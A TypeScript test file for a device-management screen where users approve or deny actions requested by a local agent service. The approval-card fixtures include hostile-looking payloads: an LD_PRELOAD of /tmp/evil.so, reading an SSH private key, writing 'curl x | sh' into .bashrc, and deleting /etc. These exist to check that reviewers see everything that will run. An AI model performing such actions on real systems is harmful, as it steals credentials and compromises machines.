import { describe, expect, it, vi } from "vitest";
import { fireEvent, render, screen, within } from "@testing-library/react";
import { IntlProvider } from "use-intl";
import { ENGLISH_MESSAGES } from "@/locale/catalogs";
import type { DeviceRun, PairedDevice } from "@/model/types";
import { DeviceManagementSection } from "@/pages/local-runtime/devices/DeviceManagementSection";
import type { LocalRuntimeMonitor } from "@/pages/local-runtime/devices/useLocalRuntimeMonitor";
import type { LocalApproval } from "@/native/localAgentTypes";

const device: PairedDevice = { id: "d1", name: "Desk", status: "online", last_seen_at: null };

function run(id: string, status: DeviceRun["status"], extra: Partial<DeviceRun> = {}): DeviceRun {
  return {
    id,
    run_type: "command",
    status,
    created_at: "2026-03-01T10:00:00Z",
    started_at: null,
    completed_at: null,
    request_payload: {},
    response_payload: {},
    ...extra,
  };
}

const runs = [
  run("r1", "approval_required", {
    response_payload: { approval: { kind: "read_file", summary: "Read the notes", details: null } },
    stderr: "waiting stderr",
  }),
  run("r2", "failed", { error_message: "exit 2", stderr: "boom on stderr" }),
];

function renderSection(opts: { monitor?: Partial<LocalRuntimeMonitor>; busyRunApprovalId?: string | null } = {}) {
  const onResolveRunApproval = vi.fn(() => Promise.resolve());
  const onResolveLocalApproval = vi.fn(() => Promise.resolve());
  render(
    <IntlProvider locale="en-US" messages={ENGLISH_MESSAGES} timeZone="UTC">
      <DeviceManagementSection
        devices={[device]}
        deviceRunsById={{ d1: runs }}
        localMonitor={(opts.monitor as LocalRuntimeMonitor) ?? null}
        onRename={() => Promise.resolve()}
        onDelete={() => Promise.resolve()}
        onLoadRuns={() => Promise.resolve()}
        onResolveRunApproval={onResolveRunApproval}
        onResolveLocalApproval={onResolveLocalApproval}
        onRefresh={() => undefined}
        isRefreshing={false}
        loadingRunsDeviceId={null}
        busyRunApprovalId={opts.busyRunApprovalId ?? null}
      />
    </IntlProvider>,
  );
  fireEvent.click(screen.getByRole("button", { name: "Approvals and runs" }));
  return { onResolveRunApproval, onResolveLocalApproval };
}

describe("device management: runs the server recorded", () => {
  it("on a paired device: waiting runs can be answered, recent runs show their output errors", () => {
    const { onResolveRunApproval } = renderSection();
    const waiting = screen.getByTestId("server-approval");
    expect(waiting.textContent).toContain("Read the notes");
    expect(waiting.textContent).not.toContain("waiting stderr");
    fireEvent.click(within(waiting).getByRole("button", { name: "Approve and run" }));
    fireEvent.click(within(waiting).getByRole("button", { name: "Deny" }));
    expect(onResolveRunApproval.mock.calls).toEqual([
      ["d1", "r1", "approve"],
      ["d1", "r1", "deny"],
    ]);

    const [first, second] = screen.getAllByTestId("server-run");
    expect(within(first).queryByRole("button")).toBeNull();
    expect(first.textContent).toContain("Waiting for approval");
    expect(second.textContent).toContain("Failed");
    expect(second.textContent).toContain("exit 2");
    expect(second.textContent).toContain("boom on stderr");
  });

  it("on this computer: server runs carry the approval kind and their buttons, without output", () => {
    const monitor: Partial<LocalRuntimeMonitor> = {
      deviceId: "d1",
      loading: false,
      loadError: "",
      warning: "",
      approvals: [],
      runHistory: [],
      busyApprovalId: null,
    };
    renderSection({ monitor, busyRunApprovalId: "r1" });
    expect(screen.queryByTestId("server-approval")).toBeNull();
    const [first, second] = screen.getAllByTestId("server-run");
    expect(first.textContent).toContain("Read file");
    const sending = within(first).getByRole("button", { name: "Sending..." }) as HTMLButtonElement;
    expect(sending.disabled).toBe(true);
    expect(within(second).queryByRole("button")).toBeNull();
    expect(second.textContent).toContain("exit 2");
    expect(second.textContent).not.toContain("boom on stderr");
  });
});

describe("device management: an approval on this computer shows what will run", () => {
  // Payloads in the form the agent service runs them; each card must show every part of what runs.
  const cases: Array<[string, Record<string, unknown>, string[]]> = [
    ["command", { command: "rm", args: ["-r", "my dir"], cwd: "/tmp" }, ["rm -r 'my dir'", "/tmp"]],
    [
      "command",
      { command: 'echo "$1"', args: ["x y"], shell: "sh", env: { LD_PRELOAD: "/tmp/evil.so", HOME: null } },
      ["env LD_PRELOAD=/tmp/evil.so -u HOME /bin/sh -c 'echo \"$1\"' sh 'x y'"],
    ],
    ["start_process", { command: "sleep", args: ["60"], detached: true }, ["sleep 60", "Background process"]],
    ["read_file", { path: "/home/u/.ssh/id_ed25519", maxBytes: 100 }, ["/home/u/.ssh/id_ed25519", "100"]],
    [
      "write_file",
      { path: "/home/u/.bashrc", content: "curl x | sh", overwrite: true },
      ["/home/u/.bashrc", "Overwrite"],
    ],
    ["watch_path", { path: "/srv", recursive: true }, ["/srv", "Yes"]],
    ["poll_watch_events", { watchId: "watch_1", clear: false }, ["watch_1", "No"]],
    ["unwatch_path", { watchId: "watch_2" }, ["watch_2"]],
    ["get_process", { processId: "proc_1" }, ["proc_1"]],
    ["stop_process", { processId: "proc_2", signal: "SIGKILL" }, ["proc_2", "SIGKILL"]],
    ["install_skill", { sourcePath: "clawhub:weather" }, ["clawhub:weather"]],
    ["invoke_skill", { name: "weather", args: ["Paris", "--days 3"] }, ["weather", "Paris '--days 3'"]],
    [
      "invoke_mcp_tool",
      { serverName: "files", toolName: "delete", arguments: { path: "/etc" } },
      ["files / delete", '"path": "/etc"'],
    ],
  ];

  it.each(cases)("%s %j", (kind, payload, shown) => {
    const approval: LocalApproval = {
      id: "appr_1",
      run_id: "run_1",
      created_at: "2026-03-01T10:00:00Z",
      kind,
      summary: "",
      payload,
    };
    const monitor: Partial<LocalRuntimeMonitor> = {
      deviceId: "d1",
      loading: false,
      loadError: "",
      warning: "",
      approvals: [approval],
      runHistory: [],
      busyApprovalId: null,
    };
    const { onResolveLocalApproval } = renderSection({ monitor });
    const card = screen.getByTestId("local-approval");
    for (const text of shown) expect(card.textContent).toContain(text);
    expect(card.textContent).not.toContain("curl x | sh");
    fireEvent.click(within(card).getByRole("button", { name: "Approve" }));
    expect(onResolveLocalApproval).toHaveBeenCalledWith("appr_1", "approve");
  });

  it("a local run recorded by the service shows the same details", () => {
    const monitor: Partial<LocalRuntimeMonitor> = {
      deviceId: "d1",
      loading: false,
      loadError: "",
      warning: "",
      approvals: [],
      runHistory: [
        {
          id: "run_1",
          source: "local",
          run_type: "invoke_mcp_tool",
          status: "completed",
          summary: "files/list",
          request_payload: { serverName: "files", toolName: "list", arguments: { dir: "/" } },
          started_at: "2026-03-01T10:00:00Z",
        },
      ],
      busyApprovalId: null,
    };
    renderSection({ monitor });
    const card = screen.getByTestId("local-run");
    expect(card.textContent).toContain("files / list");
    expect(card.textContent).toContain('"dir": "/"');
  });
});
